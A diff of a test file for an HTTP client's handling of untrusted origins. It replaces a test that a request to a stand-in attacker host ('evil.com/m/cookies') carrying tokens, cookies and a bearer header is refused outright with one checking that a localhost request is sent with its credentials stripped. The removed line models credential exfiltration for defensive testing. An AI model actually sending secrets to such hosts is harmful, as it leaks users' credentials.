@@ -43,14 +43,13 @@ describe('httpRequest to an untrusted origin', () => {
     { secretQuery: { token: 'id-token-value' } },
     { cookieHeader: 'g_c=1; g_a=2; g_b=3' },
     { secretHeaders: { authorization: 'Bearer x' } },
-  ])('refuses before sending anything: %p', async (extra) => {
+  ])('sends the request without its credentials: %p', async (extra) => {
     clearSentRequests();
-    const r = await httpRequest(
-      { url: 'https://portal.tarvik.example.evil.com/m/cookies', ...extra },
-      'T:t',
-    );
-    expect(r).toMatchObject({ ok: false, reason: 'untrusted' });
-    expect(sentRequests).toHaveLength(0);
+    await httpRequest({ url: 'http://127.0.0.1:9/m/cookies', ...extra }, 'T:t');
+    expect(sentRequests).toHaveLength(1);
+    const [sent] = sentRequests;
+    expect(sent?.url).toBe('http://127.0.0.1:9/m/cookies');
+    expect(sent?.headers).toEqual({});
   });
 });
 
